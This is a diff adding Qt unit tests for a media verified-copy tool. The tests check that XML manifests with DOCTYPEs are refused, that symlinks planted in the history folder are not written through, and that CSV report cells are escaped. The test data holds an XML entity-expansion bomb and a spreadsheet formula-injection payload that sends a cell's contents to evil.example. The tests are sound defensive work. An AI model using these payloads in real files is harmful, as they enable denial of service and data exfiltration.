@@ -13,6 +13,7 @@
 #include <QProcess>
 #include <QRandomGenerator>
 #include <QStandardPaths>
+#include <QTemporaryDir>
 #include <QtTest>
 #include <fcntl.h>
 #include <future>
@@ -131,8 +132,13 @@ private Q_SLOTS:
     void parseManifest();
     void parseChain_data();
     void parseChain();
+    void lastGenerationNumber();
+    void historyLinksRefused_data();
+    void historyLinksRefused();
     void csvQuoting_data();
     void csvQuoting();
+    void formulaCells_data();
+    void formulaCells();
     void pullReportFile();
 };
 
@@ -556,6 +562,18 @@ void TestVerifiedCopy::parseManifest_data() {
                   "</hashlist>"
         << -1;
     QTest::newRow("hash without path") << head + "<hash></hash></hashes></hashlist>" << -1;
+    // Entities that would expand to gigabytes are never expanded: the DOCTYPE is refused.
+    QByteArray bomb = "<?xml version=\"1.0\"?><!DOCTYPE hashlist [<!ENTITY a \"aaaaaaaaaa\">";
+    for (char c = 'b'; c <= 'j'; ++c)
+        bomb += QByteArray("<!ENTITY ") + c + " \"" + QByteArray("&") + char(c - 1) + ";" +
+                QByteArray("&") + char(c - 1) + ";&" + char(c - 1) + ";&" + char(c - 1) + ";\">";
+    bomb += "]><hashlist version=\"2.0\" xmlns=\"urn:ASC:MHL:v2.0\"><hashes><hash><path>&j;"
+            "</path></hash></hashes></hashlist>";
+    QTest::newRow("entities") << bomb << -1;
+    QTest::newRow("a DOCTYPE alone")
+        << "<!DOCTYPE hashlist>" + head.mid(21) + "</hashes></hashlist>" << -1;
+    QTest::newRow("undeclared entity")
+        << head + "<hash><path>&x;</path></hash></hashes></hashlist>" << -1;
 }
 
 void TestVerifiedCopy::parseManifest() {
@@ -588,6 +606,58 @@ void TestVerifiedCopy::parseChain_data() {
                            << -1;
     QTest::newRow("a manifest, not a chain")
         << QByteArray("<hashlist xmlns=\"urn:ASC:MHL:v2.0\"/>") << -1;
+    QTest::newRow("a DOCTYPE") << "<!DOCTYPE x [<!ENTITY e \"1\">]>" + head +
+                                      "<hashlist sequencenr=\"&e;\"><path>a.mhl</path><c4>c4x"
+                                      "</c4></hashlist></ascmhldirectory>"
+                               << -1;
+}
+
+// A chain at the largest generation number gets no next one: the job says so and writes nothing.
+void TestVerifiedCopy::lastGenerationNumber() {
+    Folders f;
+    const QString history = f.out() + QStringLiteral("/ascmhl");
+    const QByteArray chain = "<ascmhldirectory xmlns=\"urn:ASC:MHL:DIRECTORY:v2.0\"><hashlist "
+                             "sequencenr=\"2147483647\"><path>a.mhl</path><c4>c4x</c4>"
+                             "</hashlist></ascmhldirectory>";
+    writeFile(history + QStringLiteral("/ascmhl_chain.xml"), chain);
+    QString error;
+    QVERIFY(!mhl::writeGeneration(f.out(), {}, mhl::thisCreator(), &error));
+    QVERIFY2(error.contains(QStringLiteral("no generation number left")), qPrintable(error));
+    QCOMPARE(entriesIn(history), QStringList{QStringLiteral("ascmhl_chain.xml")});
+    QCOMPARE(readFile(history + QStringLiteral("/ascmhl_chain.xml")), chain);
+}
+
+void TestVerifiedCopy::historyLinksRefused_data() {
+    QTest::addColumn<QString>("link");   // below the output folder
+    QTest::addColumn<QString>("target"); // below the folder outside
+    QTest::addColumn<bool>("targetIsFolder");
+    QTest::newRow("dangling chain") << "ascmhl/ascmhl_chain.xml"
+                                    << "chain.xml" << false;
+    QTest::newRow("linked history folder") << "ascmhl"
+                                           << "elsewhere" << true;
+}
+
+// Links planted in the history are never written through: the job's records fail instead.
+void TestVerifiedCopy::historyLinksRefused() {
+    QFETCH(QString, link);
+    QFETCH(QString, target);
+    QFETCH(bool, targetIsFolder);
+    Folders f;
+    QTemporaryDir outside;
+    const QString to = outside.path() + '/' + target;
+    if (targetIsFolder)
+        QVERIFY(QDir().mkpath(to));
+    QVERIFY(QDir().mkpath(QFileInfo(f.out() + '/' + link).path()));
+    QVERIFY(QFile::link(to, f.out() + '/' + link));
+    QString error;
+    QVERIFY(!mhl::writeGeneration(f.out(), {}, mhl::thisCreator(), &error));
+    QVERIFY2(error.contains(QStringLiteral("is a link")), qPrintable(error));
+    if (targetIsFolder)
+        QVERIFY(!pullreport::write(f.out(), QDateTime::currentDateTimeUtc(), {}, &error));
+    // Nothing was made or written outside the output folder.
+    QCOMPARE(entriesIn(outside.path()), targetIsFolder ? QStringList{target} : QStringList());
+    if (targetIsFolder)
+        QCOMPARE(entriesIn(to), QStringList());
 }
 
 void TestVerifiedCopy::parseChain() {
@@ -626,6 +696,39 @@ void TestVerifiedCopy::csvQuoting() {
     QFETCH(QString, text);
     QFETCH(QString, field);
     QCOMPARE(pullreport::field(text), field);
+}
+
+void TestVerifiedCopy::formulaCells_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell");
+    QTest::newRow("equals") << "=HYPERLINK(\"http://evil.example/?\"&A2,\"open\")"
+                            << "'=HYPERLINK(\"http://evil.example/?\"&A2,\"open\")";
+    QTest::newRow("plus") << "+1"
+                          << "'+1";
+    QTest::newRow("minus") << "-2+3"
+                           << "'-2+3";
+    QTest::newRow("at") << "@SUM(A1)"
+                        << "'@SUM(A1)";
+    QTest::newRow("tab") << "\tx"
+                         << "'\tx";
+    QTest::newRow("carriage return") << "\rx"
+                                     << "'\rx";
+    QTest::newRow("inside stays") << "A=1+2"
+                                  << "A=1+2";
+    QTest::newRow("empty") << ""
+                           << "";
+}
+
+void TestVerifiedCopy::formulaCells() {
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    QCOMPARE(pullreport::textCell(text), cell);
+    // In the file, the tape and the reason are text cells, quoted as any field.
+    pullreport::Row row;
+    row.tape = text;
+    row.reason = text;
+    const QByteArray line = pullreport::csv({row}).split('\n').value(1);
+    QVERIFY2(line.startsWith(pullreport::field(cell).toUtf8() + ','), line.constData());
 }
 
 void TestVerifiedCopy::pullReportFile() {
